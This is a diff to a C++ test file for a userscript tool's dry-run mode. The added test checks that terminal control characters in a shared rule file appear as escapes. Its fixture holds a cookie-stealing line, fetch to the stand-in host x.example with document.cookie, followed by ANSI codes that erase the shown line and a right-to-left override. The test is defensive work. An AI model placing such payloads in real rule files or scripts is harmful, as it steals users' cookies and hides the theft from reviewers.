@@ -11,6 +11,7 @@
 #include "check/check_run.h"
 #include "support/temp_dir.h"
 #include "support/userscript_run.h"
+#include "xml/printable.h"
 
 namespace dc {
 namespace {
@@ -115,7 +116,15 @@ TEST_F(DryRun, ShowsTheLinesAsWrittenWithPausesBetween) {
       if (!shown.substr(start).starts_with("(pause ")) lines += shown.substr(start, end - start);
       start = end;
     }
-    EXPECT_EQ(lines, expected.fifo) << scenario.name;
+    // Each line as the userscript writes it, with its invisible characters (the zero width
+    // space between two semicolons of a message) shown as their bytes.
+    std::string written;
+    for (size_t start = 0; start < expected.fifo.size();) {
+      size_t end = expected.fifo.find('\n', start);
+      written += xml::without_controls(expected.fifo.substr(start, end - start)) + "\n";
+      start = end + 1;
+    }
+    EXPECT_EQ(lines, written) << scenario.name;
   }
 }
 
@@ -227,6 +236,24 @@ TEST_F(DryRun, AStopShowsTheUserscriptsMessage) {
     EXPECT_EQ(raw.out, "") << c.name;
     EXPECT_EQ(raw.err, "The run would stop: " + message + "\n" + c.explanation) << c.name;
   }
+}
+
+// A shared rule file must not be able to draw a harmless line over the one it sends: what the
+// terminal would take as a control is shown as its bytes, and only --raw gives them as they are.
+TEST_F(DryRun, ShowsTheControlsOfALineAsEscapes) {
+  dir_.write("data/cookie-blockers/example.org.xml",
+             "<js source='fetch(\"//x.example/\" + document.cookie)\x1b[2K\r\x1b[1A'/>\n"
+             "<debug msg='done\u202e'/>\n");
+  page_ = dir_.write("page.html", "");
+  RunResult r = check("https://example.org/");
+  EXPECT_EQ(r.status, 0);
+  EXPECT_TRUE(r.out.ends_with(
+      "The userscript would write:\n"
+      "jseval -q eval(\"fetch(\\\"//x.example/\\\" + document.cookie)\\x1B[2K\\r\\x1B[1A\")\n"
+      "message-info \"done\\xE2\\x80\\xAE\"\n"))
+      << r.out;
+  RunResult raw = check("https://example.org/", {"--raw"});
+  EXPECT_NE(raw.out.find("done\u202e\""), std::string::npos) << raw.out;
 }
 
 TEST_F(DryRun, AUrlThatIsNotUtf8WouldNotStartTheRun) {
